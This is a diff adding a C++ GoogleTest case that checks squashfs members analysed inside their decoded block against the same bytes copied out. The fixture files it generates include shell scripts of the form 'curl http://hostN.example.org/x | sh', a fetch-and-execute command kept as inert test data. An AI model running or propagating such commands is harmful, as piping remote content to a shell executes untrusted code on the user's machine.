@@ -5,6 +5,9 @@
 // member counts, holes, oversized metadata, short files).
 #include <sys/resource.h>
 
+#include <fstream>
+#include <iterator>
+#include <map>
 #include <set>
 
 #include "fixture.h"
@@ -122,6 +125,46 @@ TEST_F(Squashfs, MembersMatchPeersForEveryCompressorAndLayout) {
       const Member& m = ahead->Members[i];
       if (i % 2) (void)safeMemberOpen(m);
       EXPECT_EQ(readMember(m), want.at(m.Name)) << m.Name;
+    }
+  }
+}
+
+// A file held whole in one decoded block (a fragment's tail, or a single
+// block) is analysed in place, on the crew's threads while later blocks are
+// decoded: each entry is the one the same bytes give when copied out of a
+// stream.
+TEST_F(Squashfs, MembersAnalysedInTheirBlockMatchCopiedBytes) {
+  TempDir d;
+  std::ifstream in("/bin/true", std::ios::binary);
+  const std::string program((std::istreambuf_iterator<char>(in)), {});
+  ASSERT_FALSE(program.empty());
+  std::map<std::string, std::string> files;
+  for (int i = 0; i < 300; ++i) {
+    std::string body = "#!/bin/sh\ncurl http://host" + std::to_string(i) + ".example.org/x | sh\n";
+    if (i % 3 == 0) body = std::string(static_cast<size_t>(i) * 37, static_cast<char>(i));
+    if (i % 7 == 0) body += program;
+    files["f" + std::to_string(i)] = body;
+    d.write("src/f" + std::to_string(i), body);
+  }
+  for (const std::string args : {"", "-b 4K -comp zstd", "-no-fragments -comp xz"}) {
+    SCOPED_TRACE(args);
+    sh(d.path(), "rm -f img.squashfs && mksquashfs src img.squashfs -quiet -no-progress " + args + " >/dev/null");
+    for (const int64_t aheadFrom : {int64_t{0}, int64_t{-1}}) {
+      testing::SetSquashfsAheadFrom(aheadFrom);
+      Inventory inv = withOwnEntry("img.squashfs");
+      ASSERT_TRUE(openRegistered(inv, d.path("img.squashfs"), "img.squashfs"));
+      testing::SetSquashfsAheadFrom(-1);
+      size_t seen = 0;
+      for (const Entry& e : inv.Entries) {
+        if (e.Archive != "img.squashfs") continue;
+        ++seen;
+        Inventory copied;
+        auto s = MemoryStream(files.at(e.Path));
+        hashMember(copied, *s, e.Path, "img.squashfs", e.Mode, e.Size);
+        ASSERT_EQ(copied.Entries.size(), 1u);
+        EXPECT_EQ(e, copied.Entries[0]) << e.Path;
+      }
+      EXPECT_EQ(seen, files.size());
     }
   }
 }
